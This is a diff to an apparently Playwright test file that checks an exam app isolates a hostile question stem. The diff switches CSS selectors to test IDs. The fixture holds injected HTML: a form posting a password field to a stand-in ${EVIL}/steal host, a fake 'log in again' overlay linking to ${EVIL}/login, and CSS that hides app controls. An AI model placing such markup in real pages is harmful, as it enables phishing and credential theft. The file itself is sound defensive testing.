@@ -14,7 +14,7 @@ const HOSTILE_STEM =
   '<p>题干<math><mfrac><mn>1</mn><mn>2</mn></mfrac></math></p>' +
   `<form action="${EVIL}/steal" method="post"><input name="pwd" value="x"><button type="submit">提交表单</button></form>` +
   `<img src="/files/none.png" width="200" height="20" usemap="#m"><map name="m"><area shape="rect" coords="0,0,200,20" href="${EVIL}/area"></map>` +
-  '<style>.app-bar, .wide-button { display: none !important; } body { background: red; }</style>' +
+  '<style>[data-testid="app-bar"], [data-testid="wide-button"] { display: none !important; } body { background: red; }</style>' +
   '<div data-testid="overlay" style="position: fixed; inset: 0; z-index: 99999; background: rgba(0,0,0,.5)">请重新登录' +
   `<a href="${EVIL}/login" target="_blank">登录</a></div>` +
   '<svg width="60" height="30" data-testid="drawing"><rect width="60" height="30" fill="blue"/></svg>';
@@ -49,14 +49,14 @@ test('a hostile stem cannot navigate, submit, restyle or cover the app', async (
   });
   await startSignedIn(page, sandbox, { user: false });
   await openHostilePaper(page);
-  const shown = topPage(page).locator('.question-pager-page:not([aria-hidden])');
-  await expect(shown.locator('.question-counter')).toHaveText('1/2');
+  const shown = topPage(page).locator('[data-testid="question-page"]:not([aria-hidden])');
+  await expect(shown.getByTestId('question-counter')).toHaveText('1/2');
   const url = page.url();
-  const fragment = shown.locator('.html-view', { hasText: '题干' });
+  const fragment = shown.getByTestId('html-view').filter({ hasText: '题干' });
 
   // The app around the fragment keeps its look.
-  await expect(topPage(page).locator('.app-bar')).toBeVisible();
-  await expect(topPage(page).locator('.wide-button')).toBeVisible();
+  await expect(topPage(page).getByTestId('app-bar')).toBeVisible();
+  await expect(topPage(page).getByTestId('wide-button')).toBeVisible();
   expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
     'rgb(255, 0, 0)',
   );
@@ -85,7 +85,7 @@ test('a hostile stem cannot navigate, submit, restyle or cover the app', async (
   expect(sizes.digit).toBeCloseTo(sizes.text, 0);
 
   // "下一题" is still reachable and works.
-  await topPage(page).locator('.wide-button').click();
-  await expect(shown.locator('.question-counter')).toHaveText('2/2');
+  await topPage(page).getByTestId('wide-button').click();
+  await expect(shown.getByTestId('question-counter')).toHaveText('2/2');
   expect(errors).toEqual([]);
 });
